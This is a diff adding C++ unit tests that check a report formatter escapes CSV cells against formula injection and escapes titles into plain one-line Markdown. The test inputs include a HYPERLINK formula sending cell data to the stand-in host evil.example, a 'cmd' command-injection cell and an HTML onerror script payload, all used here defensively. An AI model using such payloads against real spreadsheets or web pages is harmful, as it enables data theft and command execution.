@@ -34,6 +34,40 @@ TEST(ReportFormat, CostListsAndCsvFields) {
     EXPECT_EQ(csv_field("two\nlines"), "\"two\nlines\"");
 }
 
+TEST(ReportFormat, CsvCellsNeverRunAsFormulas) {
+    const std::pair<const char*, const char*> cases[] = {
+        {R"x(=HYPERLINK("http://evil.example/?x="&A1,"Edit"))x",
+         R"x("'=HYPERLINK(""http://evil.example/?x=""&A1,""Edit"")")x"},
+        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+        {"@SUM(A1:A2)", "'@SUM(A1:A2)"},
+        {"-x", "'-x"},
+        {"\tx", "'\tx"},
+        {"\rx", "\"'\rx\""},
+        // Numbers stay numbers.
+        {"-3", "-3"},
+        {"-0.5", "-0.5"},
+        {"+1", "'+1"}, // from_chars reads no plus sign: not a number the reports write
+        {"a=b", "a=b"},
+        {"", ""},
+    };
+    for (const auto& [value, field] : cases) EXPECT_EQ(csv_field(value), field) << value;
+}
+
+TEST(ReportFormat, TitlesAndNamesAreOneLineOfPlainMarkdown) {
+    const std::pair<const char*, const char*> cases[] = {
+        {"周报\n# injected heading", "周报 # injected heading"},
+        {"<img src=x onerror=alert(1)>", "\\<img src=x onerror=alert(1)\\>"},
+        {"[link](http://x) *bold* `code` a|b ~~s~~ \\ &amp;",
+         "\\[link\\](http://x) \\*bold\\* \\`code\\` a\\|b \\~\\~s\\~\\~ \\\\ \\&amp;"},
+        {"read_file mcp__github__create_issue", "read_file mcp__github__create_issue"},
+        {"__init__ _x", "\\_\\_init\\_\\_ \\_x"},
+    };
+    for (const auto& [value, text] : cases) EXPECT_EQ(markdown_text(value), text) << value;
+    EXPECT_EQ(code_span("s-1"), "`s-1`");
+    EXPECT_EQ(code_span("a`b\nc"), "``a`b c``");
+    EXPECT_EQ(code_span("`x"), "`` `x ``");
+}
+
 TEST(ReportFormat, LocalTimeUsesTheMachinesZone) {
     testing::ScopedTimeZone zone("Asia/Shanghai");
     EXPECT_EQ(local_time(0), "1970-01-01 08:00:00");
